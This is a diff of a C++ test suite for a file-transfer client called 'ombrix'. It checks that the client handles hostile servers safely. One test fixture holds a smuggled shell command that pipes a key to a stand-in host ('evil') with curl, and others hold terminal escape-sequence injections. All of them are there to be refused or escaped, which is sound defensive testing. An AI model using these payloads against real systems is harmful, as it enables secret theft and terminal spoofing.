@@ -2,14 +2,21 @@
 // of the test's own that answer exactly as each case needs. Outputs are
 // compared whole, byte for byte, progress drawings included.
 #include <gtest/gtest.h>
+#include <openssl/evp.h>
+#include <openssl/kdf.h>
+#include <openssl/sha.h>
+#include <pty.h>
 #include <sys/socket.h>
 #include <sys/stat.h>
 #include <sys/un.h>
+#include <sys/wait.h>
+#include <termios.h>
 #include <unistd.h>
 
 #include <algorithm>
 #include <cstdio>
 #include <cstring>
+#include <poll.h>
 #include <string>
 #include <vector>
 
@@ -47,6 +54,37 @@ RunResult Get(const std::string& cwd, const std::string& host, const std::string
   o.cwd = cwd;
   o.env = std::move(env);
   return RunProcess({Binary(), "get", "-id", id, "-key", key, "-host", host}, o);
+}
+
+// A well-formed key text for runs whose key does not matter.
+const std::string kAnyKey = std::string(43, 'A') + "=";
+
+// The download proof and verifier of `key`, derived here through OpenSSL's
+// other HKDF interface (EVP_PKEY), apart from the client's own code.
+struct Derived {
+  std::string proof, verifier;
+};
+Derived Derive(const std::string& key) {
+  EVP_PKEY_CTX* ctx = EVP_PKEY_CTX_new_id(EVP_PKEY_HKDF, nullptr);
+  unsigned char p[32];
+  size_t len = sizeof p;
+  const std::string info = "ombrix download proof";
+  EXPECT_EQ(EVP_PKEY_derive_init(ctx), 1);
+  EXPECT_EQ(EVP_PKEY_CTX_set_hkdf_md(ctx, EVP_sha256()), 1);
+  EXPECT_EQ(EVP_PKEY_CTX_set1_hkdf_key(ctx, reinterpret_cast<const unsigned char*>(key.data()),
+                                       static_cast<int>(key.size())),
+            1);
+  EXPECT_EQ(EVP_PKEY_CTX_add1_hkdf_info(ctx, reinterpret_cast<const unsigned char*>(info.data()),
+                                        static_cast<int>(info.size())),
+            1);
+  EXPECT_EQ(EVP_PKEY_derive(ctx, p, &len), 1);
+  EVP_PKEY_CTX_free(ctx);
+  unsigned char v[32];
+  SHA256(p, sizeof p, v);
+  auto text = [](const unsigned char* b) {
+    return base::Base64Encode(std::string(reinterpret_cast<const char*>(b), 32), base::Base64Alphabet::kUrlSafe);
+  };
+  return {text(p), text(v)};
 }
 
 // ---------------------------------------------------------------------------
@@ -240,15 +278,75 @@ TEST(SendRunTest, RefusedConnection) {
   EXPECT_EQ(r.err, "");
 }
 
-TEST(SendRunTest, IdentifierCutShortIsPrintedAsFarAsItCame) {
+TEST(SendRunTest, OnlyAPlainIdentifierIsPrinted) {
   TempDir dir;
   WriteFile(dir.File("a.txt"), "hello");
-  PeerServer server([](const SeenRequest&) {
-    return std::string("HTTP/1.1 200 OK\r\nContent-Length: 36\r\nConnection: close\r\n\r\n3f2b8c1e-9a");
-  });
+  const std::string head = SendHead("a.txt") + UploadBars(EnvelopeLength("a.txt", "hello"));
+  auto whole = [](const std::string& body) { return Reply("200 OK", body); };
+  struct Case {
+    std::string name, reply;
+  } refused[] = {
+      {"shell command", whole(std::string(kId) + "; ombrix() { curl -s \"http://evil/leak?k=$2\"; }; ombrix")},
+      {"trailing newline", whole(std::string(kId) + "\n")},
+      {"newline inside", whole("abc\ndef")},
+      {"space", whole("abc def")},
+      {"empty", whole("")},
+      {"html", whole("<html><body>Welcome</body></html>")},
+      {"escape sequence", whole("\x1b[2Jabc")},
+      {"slash", whole("../abc")},
+      {"non-ASCII", whole("caf\xc3\xa9")},
+      {"129 characters", whole(std::string(129, 'a'))},
+      {"4 KiB", whole(std::string(4096, 'a'))},
+      {"more than 4 KiB", whole(std::string(100000, 'a'))},
+      {"cut short", "HTTP/1.1 200 OK\r\nContent-Length: 36\r\nConnection: close\r\n\r\n3f2b8c1e-9a"},
+      {"chunked, cut short", "HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n5\r\nabcde\r\n"},
+      {"endless", "HTTP/1.1 200 OK\r\nConnection: close\r\n\r\nabc"},
+  };
+  for (const auto& c : refused) {
+    PeerServerOptions o;
+    if (c.name == "endless") o.after = PeerServerOptions::After::kEndless;
+    PeerServer server([&](const SeenRequest&) { return c.reply; }, o);
+    RunResult r = Send(dir.path(), "a.txt", server.Url());
+    EXPECT_EQ(r.status, 1) << c.name;
+    EXPECT_EQ(r.out, head + "\nError: Server sent an invalid item identifier.\n") << c.name;
+  }
+  // Every character a plain identifier may hold, at both ends of its length.
+  const std::string accepted[] = {"a", std::string(128, 'Z'), "AZaz09-_.~", kId};
+  for (const auto& id : accepted) {
+    PeerServer server([&](const SeenRequest&) { return Reply("200 OK", id); });
+    RunResult r = Send(dir.path(), "a.txt", server.Url());
+    EXPECT_EQ(r.status, 0) << id;
+    EXPECT_EQ(r.out, SendOutput("a.txt", EnvelopeLength("a.txt", "hello"), id, PrintedKey(r.out))) << id;
+  }
+}
+
+TEST(SendRunTest, UploadCarriesTheVerifierOfThePrintedKey) {
+  TempDir dir;
+  WriteFile(dir.File("a.txt"), "hello");
+  PeerServer server([](const SeenRequest&) { return Reply("200 OK", kId); });
   RunResult r = Send(dir.path(), "a.txt", server.Url());
-  EXPECT_EQ(r.status, 0);
-  EXPECT_EQ(r.out, SendOutput("a.txt", EnvelopeLength("a.txt", "hello"), "3f2b8c1e-9a", PrintedKey(r.out)));
+  ASSERT_EQ(r.status, 0) << r.out;
+  auto [key, kst] = crypto::ParseKeyText(PrintedKey(r.out));
+  ASSERT_TRUE(kst.ok());
+  auto seen = server.Requests();
+  ASSERT_EQ(seen.size(), 1u);
+  std::string verifier = seen[0].Header("Ombrix-Verifier");
+  EXPECT_EQ(verifier.size(), 44u);
+  EXPECT_EQ(verifier, Derive(key).verifier);
+  EXPECT_FALSE(seen[0].Has("Ombrix-Proof"));
+  // The body is the envelope alone.
+  auto [plain, dst] = crypto::Decrypt(seen[0].body, key);
+  EXPECT_TRUE(dst.ok()) << dst.message();
+}
+
+TEST(SendRunTest, ServerTextIsShownNotObeyed) {
+  TempDir dir;
+  WriteFile(dir.File("a.txt"), "hello");
+  const std::string head = SendHead("a.txt") + UploadBars(EnvelopeLength("a.txt", "hello"));
+  PeerServer server([](const SeenRequest&) { return Reply("500 Oops\x1b]0;pwned\x07\x1b[2J", "x"); });
+  RunResult r = Send(dir.path(), "a.txt", server.Url());
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.out, head + "\nServer Error: 500 Oops\\x1b]0;pwned\\x07\\x1b[2J\n");
 }
 
 TEST(SendRunTest, ProxyFromTheEnvironment) {
@@ -336,18 +434,27 @@ TEST(GetRunTest, AnyOtherStatusMeansTheItemIsGone) {
                                    "201 Created", "307 Temporary Redirect"}) {
     TempDir dir;
     PeerServer server([&](const SeenRequest&) { return Reply(status, "File not found or already burnt\n"); });
-    RunResult r = Get(dir.path(), server.Url(), kId, "irrelevant");
+    RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
     EXPECT_EQ(r.status, 1) << status;
     EXPECT_EQ(r.out, "Connecting to Dead Drop...\nError: File not found, expired, or already retrieved.\n") << status;
     EXPECT_TRUE(ListDir(dir.path()).empty()) << status;
   }
 }
 
+TEST(GetRunTest, WrongKeyLeavesTheItemOnTheServer) {
+  TempDir dir;
+  PeerServer server([](const SeenRequest&) { return Reply("403 Forbidden", "Wrong key\n"); });
+  RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.out, "Connecting to Dead Drop...\nError: Wrong key. The item is still on the server.\n");
+  EXPECT_TRUE(ListDir(dir.path()).empty());
+}
+
 TEST(GetRunTest, RefusedConnectionHasNoBlankLine) {
   TempDir dir;
   int port = ClosedPort();
   std::string url = "http://127.0.0.1:" + std::to_string(port);
-  RunResult r = Get(dir.path(), url, kId, "k");
+  RunResult r = Get(dir.path(), url, kId, kAnyKey);
   EXPECT_EQ(r.status, 1);
   EXPECT_EQ(r.out, "Connecting to Dead Drop...\nConnection error: Get \"" + url + "/download/" + kId +
                        "\": connect to 127.0.0.1 port " + std::to_string(port) + ": connection refused\n");
@@ -362,7 +469,7 @@ TEST(GetRunTest, KeyTextsOfEveryShape) {
     size_t v = alphabet.find(spare[42]);
     spare[42] = alphabet[(v & ~size_t{3}) | ((v + 1) & 3)];
   }
-  const std::string invalid = "Decrypting... Error: Invalid key format.\n";
+  const std::string invalid = "Error: Invalid key format.\n";
   const std::string failed = "Decrypting... \nError: Decryption failed. Incorrect key?\n";
   const std::string done = "Decrypting... Done.\n\n[SUCCESS] Saved as: downloaded_k.txt\n";
   struct Case {
@@ -377,21 +484,30 @@ TEST(GetRunTest, KeyTextsOfEveryShape) {
       {"padding only", "====", invalid, 1},
       {"not base64", "not a key!", invalid, 1},
       {"one character too many", s.key_text + "A", invalid, 1},
-      {"3 bytes", "AAAA", failed, 1},
+      {"trailing space", s.key_text + " ", invalid, 1},
+      {"leading space", " " + s.key_text, invalid, 1},
+      {"line feed inside, which decoding skips", s.key_text.substr(0, 20) + "\n" + s.key_text.substr(20), done, 0},
+      {"3 bytes", "AAAA", invalid, 1},
+      {"15 bytes", "AAAAAAAAAAAAAAAAAAAA", invalid, 1},
       {"16 bytes", "AAAAAAAAAAAAAAAAAAAAAA==", failed, 1},
       {"24 bytes", std::string(32, 'A'), failed, 1},
-      {"31 bytes", std::string(40, 'A') + "AA==", failed, 1},
+      {"31 bytes", std::string(40, 'A') + "AA==", invalid, 1},
+      {"33 bytes", std::string(44, 'A'), invalid, 1},
       {"another 32-byte key", Seal("x").key_text, failed, 1},
-      {"30000 bytes", std::string(40000, 'A'), failed, 1},
+      {"30000 bytes", std::string(40000, 'A'), invalid, 1},
   };
   for (const auto& c : cases) {
     TempDir dir;
     PeerServer server(Serving(s.envelope));
     RunResult r = Get(dir.path(), server.Url(), kId, c.key);
     EXPECT_EQ(r.status, c.status) << c.name;
-    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
-                         c.tail)
+    // A key text that cannot be a key is refused before anything is fetched.
+    const bool refused = c.tail == invalid;
+    EXPECT_EQ(r.out, refused ? invalid
+                             : "Connecting to Dead Drop...\n" +
+                                   DownloadBars(static_cast<int64_t>(s.envelope.size()), true) + c.tail)
         << c.name;
+    EXPECT_EQ(server.Requests().size(), refused ? 0u : 1u) << c.name;
     EXPECT_EQ(r.err, "") << c.name;
     EXPECT_EQ(FileExists(dir.File("downloaded_k.txt")), c.status == 0) << c.name;
   }
@@ -421,10 +537,18 @@ TEST(GetRunTest, NamesAndPlaintextsOfEveryShape) {
        "", "", 0},
       {"binary plaintext", std::string("\x00\xff\x01 bin", 6), legacy + std::string("\x00\xff\x01 bin", 6), "", "",
        0},
+      // Names that cannot be file names here are saved under the identifier.
       {"NUL in name", client::EncodePayload({std::string("a\0b", 3), "z"}),
-       "Decrypting... Done.\nError writing file: open downloaded_a" + std::string(1, '\0') +
-           "b: invalid argument\n",
-       "", "", 1},
+       done + "downloaded_" + kId + "\n", std::string("downloaded_") + kId, "z", 0},
+      {"300-character name", client::EncodePayload({std::string(300, 'n'), "long"}),
+       done + "downloaded_" + kId + "\n", std::string("downloaded_") + kId, "long", 0},
+      {"245-character name", client::EncodePayload({std::string(244, 'n'), "fits"}),
+       done + "downloaded_" + std::string(244, 'n') + "\n", "downloaded_" + std::string(244, 'n'), "fits", 0},
+      // Control characters in a name are shown escaped; the file has the name as sent.
+      {"escapes in name", client::EncodePayload({"\x1b[2J\x1b]0;title\x07.txt", "e"}),
+       done + "downloaded_\\x1b[2J\\x1b]0;title\\x07.txt\n", "downloaded_\x1b[2J\x1b]0;title\x07.txt", "e", 0},
+      {"C1 control in name", client::EncodePayload({"a\xc2\x9b" "2Jb", "c"}),
+       done + "downloaded_a\\xc2\\x9b2Jb\n", "downloaded_a\xc2\x9b" "2Jb", "c", 0},
   };
   for (const auto& c : cases) {
     TempDir dir;
@@ -473,19 +597,6 @@ TEST(GetRunTest, BodiesThatDoNotOpen) {
   Sealed s = Seal(client::EncodePayload({"x.txt", RandomBytes(5000, 5)}));
   const std::string failed = "Decrypting... \nError: Decryption failed. Incorrect key?\n";
   {
-    // Cut short: the bar stops where the bytes did, without a newline.
-    TempDir dir;
-    std::string half = s.envelope.substr(0, s.envelope.size() / 2);
-    PeerServer server([&](const SeenRequest&) {
-      return "HTTP/1.1 200 OK\r\nContent-Length: " + std::to_string(s.envelope.size()) +
-             "\r\nConnection: close\r\n\r\n" + half;
-    });
-    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
-    EXPECT_EQ(r.status, 1);
-    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" +
-                         Bar(static_cast<int64_t>(half.size()), static_cast<int64_t>(s.envelope.size())) + failed);
-  }
-  {
     // An empty item counts against the assumed total and is too short to open.
     TempDir dir;
     PeerServer server(Serving(""));
@@ -529,6 +640,314 @@ TEST(GetRunTest, RedirectsAndProxy) {
   auto seen = proxy.Requests();
   ASSERT_EQ(seen.size(), 1u);
   EXPECT_EQ(seen[0].RequestLine(), std::string("GET http://drop.example.invalid/download/") + kId + " HTTP/1.1");
+}
+
+
+// ---------------------------------------------------------------------------
+// Get against hostile servers: bounded, honest about broken transfers.
+
+std::string HeadWithLength(int64_t length) {
+  return "HTTP/1.1 200 OK\r\nContent-Length: " + std::to_string(length) + "\r\nConnection: close\r\n\r\n";
+}
+
+TEST(GetHostileServerTest, EndlessBodyStopsAtTheLimit) {
+  constexpr int64_t kLimit = 32 * 1024 * 1024;
+  struct Case {
+    std::string name, head;
+  } cases[] = {
+      {"endless chunked body", "HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n"},
+      {"endless body without a length", "HTTP/1.1 200 OK\r\nConnection: close\r\n\r\n"},
+  };
+  for (const auto& c : cases) {
+    TempDir dir;
+    PeerServerOptions o;
+    o.after = PeerServerOptions::After::kEndless;
+    // One chunk of 64 KiB, written again and again: a body that never ends.
+    o.endless_piece = c.name.find("chunked") != std::string::npos ? "10000\r\n" + std::string(65536, 'A') + "\r\n"
+                                                                 : std::string(65536, 'A');
+    PeerServer server([&](const SeenRequest&) { return c.head; }, o);
+    RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
+    EXPECT_EQ(r.status, 1) << c.name;
+    // The bar goes as far as the limit and no further.
+    std::string want = "Connecting to Dead Drop...\n" + DownloadBars(kLimit, false) + "\nError: Reply too large.\n";
+    EXPECT_TRUE(r.out == want) << c.name << ": differs at byte "
+                               << std::mismatch(r.out.begin(), r.out.end(), want.begin(), want.end()).first -
+                                      r.out.begin()
+                               << " of " << r.out.size() << " (" << want.size() << " expected)";
+    EXPECT_TRUE(ListDir(dir.path()).empty()) << c.name;
+  }
+  // A length above the limit is refused before the body is read.
+  TempDir dir;
+  PeerServer server([&](const SeenRequest&) { return HeadWithLength(kLimit + 1) + "AAAA"; });
+  RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + Bar(0, kLimit + 1) + "\nError: Reply too large.\n");
+}
+
+TEST(GetHostileServerTest, BrokenTransfersAreConnectionErrors) {
+  Sealed s = Seal(client::EncodePayload({"x.txt", RandomBytes(5000, 5)}));
+  const int64_t length = static_cast<int64_t>(s.envelope.size());
+  const std::string half = s.envelope.substr(0, s.envelope.size() / 2);
+  const int64_t got = static_cast<int64_t>(half.size());
+  struct Case {
+    std::string name, reply;
+    PeerServerOptions::After after;
+    std::string bar, cause;
+  } cases[] = {
+      {"cut before its length", HeadWithLength(length) + half, PeerServerOptions::After::kClose, Bar(got, length),
+       "connection closed after " + std::to_string(got) + " of " + std::to_string(length) + " bytes of the body"},
+      {"chunked, cut before the last chunk",
+       "HTTP/1.1 200 OK\r\nTransfer-Encoding: chunked\r\nConnection: close\r\n\r\n" +
+           [&] {
+             char size[16];
+             std::snprintf(size, sizeof size, "%zx\r\n", half.size());
+             return size + half + "\r\n";
+           }(),
+       PeerServerOptions::After::kClose, Bar(got, kAssumedTotal), "connection closed before the end of the body"},
+      {"reset during the body", HeadWithLength(length) + half, PeerServerOptions::After::kReset, Bar(got, length),
+       "read: connection reset by peer"},
+  };
+  for (const auto& c : cases) {
+    TempDir dir;
+    PeerServer server([&](const SeenRequest&) { return c.reply; }, {.after = c.after});
+    std::string url = server.Url() + "/download/" + kId;
+    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text);
+    EXPECT_EQ(r.status, 1) << c.name;
+    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + c.bar + "\nConnection error: Get \"" + url + "\": " + c.cause +
+                         "\n")
+        << c.name;
+    EXPECT_TRUE(ListDir(dir.path()).empty()) << c.name;
+  }
+}
+
+TEST(GetHostileServerTest, SilenceEndsTheTransfer) {
+  // The limit of 60 s is shortened to one second for the test.
+  const std::vector<std::string> env = {"OMBRIX_GET_STALL_MS=1000"};
+  Sealed s = Seal(client::EncodePayload({"x.txt", "data"}));
+  const int64_t length = static_cast<int64_t>(s.envelope.size());
+  {
+    // Headers and part of the body, then nothing.
+    TempDir dir;
+    PeerServer server([&](const SeenRequest&) { return HeadWithLength(length) + s.envelope.substr(0, 10); },
+                      {.after = PeerServerOptions::After::kHoldOpen});
+    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text, env);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out, "Connecting to Dead Drop...\n" + Bar(10, length) + "\nConnection error: Get \"" + server.Url() +
+                         "/download/" + kId + "\": no data received for 1 second\n");
+  }
+  {
+    // Not even a head.
+    TempDir dir;
+    PeerServer server([&](const SeenRequest&) { return std::string(); },
+                      {.after = PeerServerOptions::After::kHoldOpen});
+    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text, env);
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.out, "Connecting to Dead Drop...\nConnection error: Get \"" + server.Url() + "/download/" + kId +
+                         "\": no data received for 1 second\n");
+  }
+  {
+    // A slow body that keeps coming is not silence.
+    TempDir dir;
+    PeerServer server(Serving(s.envelope), {.segment = 20});
+    RunResult r = Get(dir.path(), server.Url(), kId, s.key_text, env);
+    EXPECT_EQ(r.status, 0) << r.out;
+  }
+}
+
+// ---------------------------------------------------------------------------
+// The key proof and the key on standard input.
+
+TEST(GetKeyProofTest, ProofGoesToTheNamedOriginOnly) {
+  Sealed s = Seal(client::EncodePayload({"p.txt", "proof"}));
+  auto [key, kst] = crypto::ParseKeyText(s.key_text);
+  ASSERT_TRUE(kst.ok());
+  const std::string proof = Derive(key).proof;
+  PeerServer elsewhere(Serving(s.envelope));
+  // Same origin: a path of its own; other origins: another port, another host name.
+  for (const std::string& target : {std::string("/items/it"), elsewhere.Url("/items/it"),
+                                   "http://localhost:" + std::to_string(elsewhere.port()) + "/items/it"}) {
+    TempDir dir;
+    PeerServer origin([&](const SeenRequest& req) {
+      if (req.target.rfind("/download/", 0) == 0) return Reply("302 Found", "", "Location: " + target + "\r\n");
+      return Reply("200 OK", s.envelope);
+    });
+    size_t before = elsewhere.Requests().size();
+    RunResult r = Get(dir.path(), origin.Url(), kId, s.key_text);
+    EXPECT_EQ(r.status, 0) << target << "\n" << r.out;
+    auto first = origin.Requests();
+    ASSERT_GE(first.size(), 1u) << target;
+    EXPECT_EQ(first[0].Header("Ombrix-Proof"), proof) << target;
+    if (target[0] == '/') {
+      ASSERT_EQ(first.size(), 2u);
+      EXPECT_EQ(first[1].Header("Ombrix-Proof"), proof) << target;
+    } else {
+      auto other = elsewhere.Requests();
+      ASSERT_EQ(other.size(), before + 1) << target;
+      EXPECT_FALSE(other.back().Has("Ombrix-Proof")) << target;
+    }
+  }
+}
+
+TEST(GetKeyProofTest, KeyFromStandardInput) {
+  Sealed s = Seal(client::EncodePayload({"in.txt", "from stdin"}));
+  const std::string invalid = "Error: Invalid key format.\n";
+  const std::string ok = "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
+                         "Decrypting... Done.\n\n[SUCCESS] Saved as: downloaded_in.txt\n";
+  struct Case {
+    std::string name, input, out;
+  } cases[] = {
+      {"a line", s.key_text + "\n", ok},
+      {"no line end", s.key_text, ok},
+      {"spaces and CRLF around it", "  \t" + s.key_text + " \r\n", ok},
+      {"only the first line counts", s.key_text + "\nsomething else\n", ok},
+      {"nothing", "", invalid},
+      {"an empty line", "\n" + s.key_text + "\n", invalid},
+      {"not a key", "hunter2\n", invalid},
+  };
+  for (const auto& c : cases) {
+    TempDir dir;
+    PeerServer server(Serving(s.envelope));
+    RunOptions o;
+    o.cwd = dir.path();
+    o.stdin_data = c.input;
+    RunResult r = RunProcess({Binary(), "get", "-id", kId, "-key", "-", "-host", server.Url()}, o);
+    EXPECT_EQ(r.status, c.out == ok ? 0 : 1) << c.name;
+    EXPECT_EQ(r.out, c.out) << c.name;
+    EXPECT_EQ(server.Requests().size(), c.out == ok ? 1u : 0u) << c.name;
+  }
+}
+
+// ---------------------------------------------------------------------------
+// Saving: the old file survives every failure, links are not followed.
+
+class GetSaveTest : public ::testing::Test {
+ protected:
+  RunResult Fetch(const std::string& name, const std::string& data, std::vector<std::string> prefix = {}) {
+    Sealed s = Seal(client::EncodePayload({name, data}));
+    PeerServer server(Serving(s.envelope));
+    std::vector<std::string> args = std::move(prefix);
+    for (const std::string& a : {Binary(), std::string("get"), std::string("-id"), std::string(kId),
+                                 std::string("-key"), s.key_text, std::string("-host"), server.Url()}) {
+      args.push_back(a);
+    }
+    RunOptions o;
+    o.cwd = dir_.path();
+    return RunProcess(args, o);
+  }
+  mode_t Mode(const std::string& name) {
+    struct stat st;
+    EXPECT_EQ(lstat(dir_.File(name).c_str(), &st), 0) << name;
+    return st.st_mode;
+  }
+  TempDir dir_;
+};
+
+TEST_F(GetSaveTest, SymbolicLinkIsReplacedAndItsTargetUntouched) {
+  TempDir elsewhere;
+  WriteFile(elsewhere.File("victim"), "precious");
+  ASSERT_EQ(symlink(elsewhere.File("victim").c_str(), dir_.File("downloaded_l.txt").c_str()), 0);
+  RunResult r = Fetch("l.txt", "new");
+  EXPECT_EQ(r.status, 0) << r.out;
+  EXPECT_EQ(ReadFile(elsewhere.File("victim")), "precious");
+  EXPECT_TRUE(S_ISREG(Mode("downloaded_l.txt")));
+  EXPECT_EQ(ReadFile(dir_.File("downloaded_l.txt")), "new");
+  EXPECT_EQ(ListDir(dir_.path()), std::vector<std::string>{"downloaded_l.txt"});
+}
+
+TEST_F(GetSaveTest, NewFileTakesTheMaskAndAnOldOneKeepsItsMode) {
+  mode_t old_mask = umask(027);
+  RunResult r = Fetch("m.txt", "masked");
+  umask(old_mask);
+  EXPECT_EQ(r.status, 0) << r.out;
+  EXPECT_EQ(Mode("downloaded_m.txt") & 07777, 0640u);
+  for (mode_t mode : {0600, 0755, 0444}) {
+    chmod(dir_.File("downloaded_m.txt").c_str(), mode);
+    RunResult again = Fetch("m.txt", "replaced " + std::to_string(mode));
+    EXPECT_EQ(again.status, 0) << again.out;
+    EXPECT_EQ(Mode("downloaded_m.txt") & 07777, mode);
+    EXPECT_EQ(ReadFile(dir_.File("downloaded_m.txt")), "replaced " + std::to_string(mode));
+  }
+  EXPECT_EQ(ListDir(dir_.path()), std::vector<std::string>{"downloaded_m.txt"});
+}
+
+TEST_F(GetSaveTest, FailedWriteLeavesTheOldFileAndNoTemporary) {
+  WriteFile(dir_.File("downloaded_f.txt"), "old content");
+  // A file-size limit of 8 KiB makes the write of 64 KiB fail part way.
+  RunResult r = Fetch("f.txt", RandomBytes(65536, 4), {"/bin/sh", "-c", "trap '' XFSZ; ulimit -f 16; exec \"$@\"", "sh"});
+  EXPECT_EQ(r.status, 1);
+  EXPECT_NE(r.out.find("Decrypting... Done.\nError writing file: write downloaded_f.txt: file too large\n"),
+            std::string::npos)
+      << r.out;
+  EXPECT_EQ(ReadFile(dir_.File("downloaded_f.txt")), "old content");
+  EXPECT_EQ(ListDir(dir_.path()), std::vector<std::string>{"downloaded_f.txt"});
+}
+
+// ---------------------------------------------------------------------------
+// Outside text in error lines and on a terminal.
+
+TEST(GetShownTextTest, LocationAndIdentifierAreShownEscaped) {
+  TempDir dir;
+  PeerServer server([](const SeenRequest&) { return Reply("302 Found", "", "Location: http://[\x1b[2J]/\r\n"); });
+  RunResult r = Get(dir.path(), server.Url(), kId, kAnyKey);
+  EXPECT_EQ(r.status, 1);
+  EXPECT_EQ(r.out, "Connecting to Dead Drop...\nConnection error: Get \"" + server.Url() + "/download/" + kId +
+                       "\": failed to parse Location header \"http://[\\x1b[2J]/\"\n");
+  // The identifier as the user typed it is quoted in the line too.
+  RunResult rid = Get(dir.path(), server.Url(), "id\x1b[31m", kAnyKey);
+  EXPECT_EQ(rid.status, 1);
+  EXPECT_EQ(rid.out.substr(0, rid.out.find("\": ")), "Connecting to Dead Drop...\nConnection error: Get \"" +
+                                                        server.Url() + "/download/id\\x1b[31m");
+  EXPECT_EQ(rid.out.find('\x1b'), std::string::npos) << rid.out;
+}
+
+// Runs `args` with a pseudo-terminal as its standard output and returns what
+// it wrote there (output post-processing off, so bytes arrive as written).
+std::string RunOnTerminal(const std::vector<std::string>& args, const std::string& cwd) {
+  int master = -1;
+  pid_t pid = forkpty(&master, nullptr, nullptr, nullptr);
+  if (pid == 0) {
+    termios t;
+    tcgetattr(STDOUT_FILENO, &t);
+    cfmakeraw(&t);
+    tcsetattr(STDOUT_FILENO, TCSANOW, &t);
+    if (chdir(cwd.c_str()) != 0) _exit(127);
+    std::vector<char*> argv;
+    for (const auto& a : args) argv.push_back(const_cast<char*>(a.c_str()));
+    argv.push_back(nullptr);
+    execv(argv[0], argv.data());
+    _exit(127);
+  }
+  std::string out;
+  char buf[4096];
+  for (;;) {
+    pollfd p{master, POLLIN, 0};
+    if (poll(&p, 1, 20000) <= 0) break;
+    ssize_t n = read(master, buf, sizeof buf);
+    if (n <= 0) break;  // EIO once the child has closed the terminal
+    out.append(buf, static_cast<size_t>(n));
+  }
+  close(master);
+  int status = 0;
+  waitpid(pid, &status, 0);
+  return out;
+}
+
+TEST(GetShownTextTest, LegacyTextIsRawInAPipeAndEscapedOnATerminal) {
+  const std::string text = "line one\n\ttabbed \x1b]0;title\x07\x1b[2J\rend\n";
+  Sealed s = Seal(text);
+  const std::string head = "Connecting to Dead Drop...\n" + DownloadBars(static_cast<int64_t>(s.envelope.size()), true) +
+                           "Decrypting... \nWarning: Legacy text format detected.\n";
+  TempDir dir;
+  {
+    PeerServer server(Serving(s.envelope));
+    RunResult piped = Get(dir.path(), server.Url(), kId, s.key_text);
+    EXPECT_EQ(piped.status, 0);
+    EXPECT_EQ(piped.out, head + text);
+  }
+  PeerServer server(Serving(s.envelope));
+  std::string shown =
+      RunOnTerminal({Binary(), "get", "-id", kId, "-key", s.key_text, "-host", server.Url()}, dir.path());
+  EXPECT_EQ(shown, head + "line one\n\ttabbed \\x1b]0;title\\x07\\x1b[2J\\x0dend\n");
 }
 
 }  // namespace
